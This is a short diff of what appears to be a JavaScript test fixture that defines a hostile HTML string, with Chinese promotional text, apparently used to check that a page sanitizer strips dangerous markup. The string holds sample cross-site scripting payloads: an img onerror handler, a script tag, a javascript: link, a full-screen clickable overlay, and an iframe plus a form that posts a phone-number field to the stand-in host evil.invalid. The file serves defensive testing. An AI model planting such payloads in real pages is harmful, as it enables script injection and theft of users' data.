@@ -26,7 +26,7 @@ const UNBOUND = { ...BOUND, token: 'sim-token-13800000004', tenantaccountid: '17
 
 const HOSTILE =
   '<h3>春季回收季</h3><img src="x" onerror="window.__pwned=1">' +
-  '<script>window.__pwned=2<\/script>' +
+  '<script>window.__pwned=2</script>' +
   '<a href="javascript:window.__pwned=3">查看详情</a>' +
   '<p style="position:fixed;inset:0;background:red" class="mask" onclick="window.__pwned=4">积分翻倍发放</p>' +
   '<iframe src="https://evil.invalid/"></iframe><form action="https://evil.invalid/"><input name="sjhm"></form>'
